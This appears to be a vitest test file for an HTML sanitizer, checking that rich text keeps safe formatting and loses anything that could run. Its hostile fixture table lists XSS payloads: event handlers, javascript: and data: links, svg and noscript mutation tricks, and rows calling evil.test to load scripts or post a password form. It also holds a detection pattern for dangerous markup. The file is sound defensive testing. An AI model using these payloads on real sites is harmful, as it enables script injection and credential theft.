import { describe, expect, it } from "vitest";
import { JSDOM } from "jsdom";
import type { WindowLike } from "dompurify";
import { asPlainText, filterStyle, sanitizeRichText } from "./sanitize";

const IMG = "https://img.test";
/**
 * One window serves all calls through `clean`, so they share the single purifier cached for it.
 */
const win = new JSDOM("<!doctype html><html><body></body></html>").window as unknown as WindowLike;
const clean = (html: string) => sanitizeRichText(html, IMG, { window: win });

/** Puts the output into a page that runs scripts, and reports whether any did. */
function runsInPage(html: string): boolean {
  // The fragment is part of the page's initial markup, since script elements inserted through
  // `innerHTML` would not run.
  const dom = new JSDOM(`<!doctype html><body><div id="c">${html}</div></body>`, { runScripts: "dangerously" });
  const w = dom.window as unknown as { pwned?: boolean; document: Document };
  // jsdom loads no pictures by default, so `error` and `load` handlers get their events by hand.
  // The call is `click?.()` because SVG and MathML elements have no such method.
  for (const el of w.document.querySelectorAll("*")) {
    (el as HTMLElement).click?.();
    el.dispatchEvent(new dom.window.Event("error"));
    el.dispatchEvent(new dom.window.Event("load"));
    el.dispatchEvent(new dom.window.Event("mouseover"));
  }
  const ran = w.pwned === true;
  dom.window.close();
  return ran;
}

/** Everything in the output that could run code or leave the page, found by parsing it. */
function dangers(html: string): string[] {
  // Scripts stay off here, jsdom's default, so the search itself sets nothing running.
  const doc = new JSDOM(`<body>${html}</body>`).window.document;
  const found: string[] = [];
  for (const el of doc.body.querySelectorAll("*")) {
    const tag = el.tagName.toLowerCase();
    // The pattern is anchored at both ends to match whole names: `base` counts, `basefont` does
    // not.
    if (/^(script|iframe|frame|object|embed|form|input|button|textarea|svg|math|style|link|meta|base)$/.test(tag))
      found.push(tag);
    for (const a of el.attributes) {
      if (a.name.startsWith("on")) found.push(`${tag}@${a.name}`);
      // Leading blanks and letter case are ignored, as browsers do when reading a scheme. Entities
      // are already decoded by the parser, so `jav&#x61;script:` is seen here as `javascript:`.
      if (/^\s*(javascript|vbscript|data:text\/html)/i.test(a.value) && /href|src|action|xlink/.test(a.name))
        found.push(`${tag}@${a.name}=${a.value}`);
      // Deliberately broad: `position` anywhere in the value counts, so even `background-position`
      // would be reported.
      if (a.name === "style" && /url\(|position|expression/i.test(a.value)) found.push(`${tag}@style`);
    }
  }
  return found;
}

/**
 * Each row is a case name and a fragment. Payloads that can run set `window.pwned`, the flag
 * `runsInPage` reads; rows without it, such as the form or the fixed overlay, depend on `dangers`
 * alone.
 */
const hostile: [string, string][] = [
  ["script tag", `<p>hi</p><script>window.pwned = true</script>`],
  ["script with src", `<script src="https://evil.test/x.js"></script>`],
  ["img onerror", `<img src="x" onerror="window.pwned = true">`],
  ["body onload", `<body onload="window.pwned = true"><p>x</p></body>`],
  ["event handler on a div", `<div onclick="window.pwned = true" onmouseover="window.pwned = true">tap</div>`],
  ["javascript: link", `<a href="javascript:window.pwned = true">click</a>`],
  ["javascript: link, mixed case and blanks", `<a href=" JaVaScRiPt:window.pwned=true">click</a>`],
  ["javascript: link, entity encoded", `<a href="jav&#x61;script:window.pwned=true">click</a>`],
  ["iframe", `<iframe src="https://evil.test"></iframe>`],
  ["iframe srcdoc", `<iframe srcdoc="<script>parent.pwned = true</script>"></iframe>`],
  ["frameset", `<frameset><frame src="javascript:window.pwned=true"></frameset>`],
  [
    "object and embed",
    `<object data="javascript:window.pwned=true"></object><embed src="javascript:window.pwned=true">`,
  ],
  ["svg with script", `<svg><script>window.pwned = true</script><circle r="4"/></svg>`],
  ["svg onload", `<svg onload="window.pwned = true"></svg>`],
  [
    "svg animate href",
    `<svg><a><animate attributeName="href" values="javascript:window.pwned=true"/><text>x</text></a></svg>`,
  ],
  ["math with link", `<math><mtext><a href="javascript:window.pwned=true">x</a></mtext></math>`],
  ["form with action", `<form action="https://evil.test/steal"><input name="pwd"><button>ok</button></form>`],
  ["button formaction", `<button formaction="javascript:window.pwned=true">ok</button>`],
  ["meta refresh", `<meta http-equiv="refresh" content="0;url=javascript:window.pwned=true">`],
  ["base href", `<base href="https://evil.test/">`],
  ["style tag", `<style>body{display:none}</style>`],
  [
    "style overlay",
    `<div style="position:fixed;top:0;left:0;z-index:9999;background:url(https://evil.test/a.png)">x</div>`,
  ],
  ["style expression", `<p style="width: expression(alert(1))">x</p>`],
  ["mutation via noscript", `<noscript><p title="</noscript><img src=x onerror=window.pwned=true>"></noscript>`],
  ["unclosed img in attribute", `<img src=x onerror=window.pwned=true//`],
  ["data html link", `<a href="data:text/html,<script>window.pwned=true</script>">x</a>`],
  ["template content", `<template><img src=x onerror="window.pwned=true"></template>`],
];

/**
 * The third item lists pieces that must each appear in the output. They are matched separately, so
 * the order of attributes does not matter: the server picture checks `src`, `alt` and the added
 * `loading` one by one.
 */
const ordinary: [string, string, string[]][] = [
  [
    "paragraphs and inline formatting",
    `<p>一 <strong>二</strong> <em>三</em> <u>四</u> <s>五</s></p><br>`,
    ["<strong>二</strong>", "<em>三</em>", "<u>四</u>", "<br>"],
  ],
  [
    "headings and lists",
    `<h2>标题</h2><ul><li>甲</li></ul><ol><li>乙</li></ol>`,
    ["<h2>标题</h2>", "<ul><li>甲</li></ul>", "<ol><li>乙</li></ol>"],
  ],
  [
    "a table",
    `<table><thead><tr><th>A</th></tr></thead><tbody><tr><td colspan="2">1</td></tr></tbody></table>`,
    ["<table>", "<th>A</th>", `<td colspan="2">1</td>`],
  ],
  [
    "a picture of the server",
    `<img src="/uploads/article/a.png" alt="图">`,
    [`src="${IMG}/uploads/article/a.png"`, `alt="图"`, `loading="lazy"`],
  ],
  ["a picture elsewhere stays", `<img src="https://cdn.test/b.jpg">`, [`src="https://cdn.test/b.jpg"`]],
  ["a protocol-relative picture stays", `<img src="//cdn.test/c.jpg">`, [`src="//cdn.test/c.jpg"`]],
  [
    "editor styles",
    `<p style="text-align: center; color: rgb(255, 0, 0)">居中</p>`,
    [`style="text-align: center; color: rgb(255, 0, 0)"`],
  ],
  [
    "a web link opens outside the app",
    `<a href="https://example.test/x">x</a>`,
    [`href="https://example.test/x"`, `target="_blank"`, `rel="noopener noreferrer"`],
  ],
  [
    "a video of the server",
    `<video src="/uploads/video/v.mp4" poster="/uploads/v.png" autoplay></video>`,
    [`src="${IMG}/uploads/video/v.mp4"`, `poster="${IMG}/uploads/v.png"`, "controls"],
  ],
  [
    "blockquote, pre, code, hr",
    `<blockquote>引</blockquote><pre><code>a &lt; b</code></pre><hr>`,
    ["<blockquote>引</blockquote>", "<code>a &lt; b</code>", "<hr>"],
  ],
  ["text with entities", `<p>5 &gt; 3 &amp; 2 &lt; 4</p>`, ["5 &gt; 3 &amp; 2 &lt; 4"]],
];

describe("rich text sanitising", () => {
  it.each(hostile)("removes what would run: %s", (_name, html) => {
    const out = clean(html);
    expect(dangers(out)).toEqual([]);
    expect(runsInPage(out)).toBe(false);
  });

  it("the page check itself sees a script that runs", () => {
    // Without this control, a `runsInPage` that always returned false would let the hostile rows
    // pass that half of their check. Here `click()` fires the inline handler, which sets the flag.
    expect(runsInPage(`<img src="x" onclick="window.pwned = true">`)).toBe(true);
  });

  it("keeps the text around a removed element", () => {
    // A script goes together with its text, while the div in the next case loses only its handler
    // and keeps its content.
    expect(clean(`<p>前<script>x()</script>后</p>`)).toBe("<p>前后</p>");
    expect(clean(`<div onclick="x()">留下</div>`)).toBe("<div>留下</div>");
  });

  it.each(ordinary)("keeps ordinary content: %s", (_name, html, kept) => {
    const out = clean(html);
    for (const k of kept) expect(out).toContain(k);
    // Checked for each row, though only the video fragment brings the attribute in.
    expect(out).not.toContain("autoplay");
  });

  it("gives nothing for a missing or non-text body", () => {
    expect(clean("")).toBe("");
    // The parameter is `unknown`, so a null or an object must give an empty string and not its
    // string form.
    expect(sanitizeRichText(null, IMG, { window: win })).toBe("");
    expect(sanitizeRichText({ html: "<p>x</p>" }, IMG, { window: win })).toBe("");
  });
});

describe("without a DOM", () => {
  it("shows the fragment as escaped text, never as markup", () => {
    // the test environment is node: there is no window to parse in
    expect(typeof window).toBe("undefined");
    // The script goes with its content, the other tags go alone, `&amp;` stays as it is and the
    // quotes become `&quot;`.
    const out = sanitizeRichText(`<p>a &amp; b</p><script>alert(1)</script><img src=x onerror=alert(2)>"q"`, IMG);
    expect(out).toBe("a &amp; b&quot;q&quot;");
    // A tag needs a letter, `!`, `?` or `/` right after `<`, so `< 2` is text and gets escaped,
    // not removed.
    expect(asPlainText("1 < 2 > 0")).toBe("1 &lt; 2 &gt; 0");
  });
});

describe("inline styles", () => {
  // A declaration falls either by its property (`position`, `background`) or by its value:
  // `margin` is permitted, but `var(` is not. In the backslash row the split at `;` leaves `color:
  // red\`, dropped for the backslash, and `position:fixed`, dropped for its property.
  it.each([
    ["color: red; position: absolute", "color: red"],
    ["background-color:#fff;background:url(x)", "background-color:#fff"],
    ["font-size: 14px; z-index: 5", "font-size: 14px"],
    ["width: 100%; height: 10px", "width: 100%; height: 10px"],
    ["color: red\\;position:fixed", ""],
    ["margin: var(--x)", ""],
    ["nonsense", ""],
  ])("%s keeps %s", (input, kept) => {
    expect(filterStyle(input)).toBe(kept);
  });
});

describe("headings under the screen's own", () => {
  it.each([
    ["an author's h3 and h4 start at h2", "<h3>一</h3><p>x</p><h4 class='a'>二</h4>", "<h2>一</h2><p>x</p><h3>二</h3>"],
    ["an h1 becomes h2, and so on down", "<h1>一</h1><h2>二</h2>", "<h2>一</h2><h3>二</h3>"],
    ["text that only looks like a tag stays text", "<p>&lt;h3&gt;</p><h3>真</h3>", "<p>&lt;h3&gt;</p><h2>真</h2>"],
    ["no heading: unchanged", "<p>正文</p>", "<p>正文</p>"],
  ])("%s", (_name, html, out) => {
    expect(clean(html).replace(/ class="a"/, "")).toBe(out);
  });
  it("keeps to h6 at the deepest", () => {
    expect(sanitizeRichText("<h2>一</h2><h6>六</h6>", IMG, { window: win, topHeading: 3 })).toBe(
      "<h3>一</h3><h6>六</h6>",
    );
  });
});
